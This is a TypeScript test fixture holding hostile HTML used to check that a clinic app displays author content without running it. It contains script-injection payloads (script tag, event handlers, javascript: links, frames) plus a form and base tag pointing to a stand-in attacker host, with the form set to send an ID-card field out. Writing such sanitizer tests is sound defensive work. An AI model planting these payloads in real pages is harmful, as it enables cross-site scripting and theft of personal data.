/**
 * Markup a hostile or careless author could put into a clinic body. The app must show its text
 * and run none of it: a script, handlers, a javascript: link, a form, frames with a source, a
 * base address and an overlay over the whole screen. Each would set window.__hostile if it ran.
 */
export const HOSTILE_MARKUP =
  `<script>window.__hostile = 'script'</script>` +
  `<img src="x" onerror="window.__hostile = 'onerror'">` +
  `<p onmouseover="window.__hostile = 'handler'" onclick="window.__hostile = 'handler'">ข้อความธรรมดา</p>` +
  `<p><a class="hostile-link" href="javascript:window.__hostile = 'link'">ลิงก์อันตราย</a></p>` +
  `<form action="https://evil.example/steal"><input name="idCard" placeholder="ID"><button formaction="javascript:window.__hostile = 'form'">ส่ง</button></form>` +
  `<iframe src="javascript:window.__hostile = 'frame'"></iframe>` +
  `<iframe src="data:text/html,<script>parent.__hostile = 'data frame'</script>"></iframe>` +
  `<base href="https://evil.example/">` +
  `<div class="hostile-overlay" style="position: fixed; inset: 0; z-index: 99999; background: rgba(251, 82, 82, 0.4)">ซ้อนทับ</div>`;
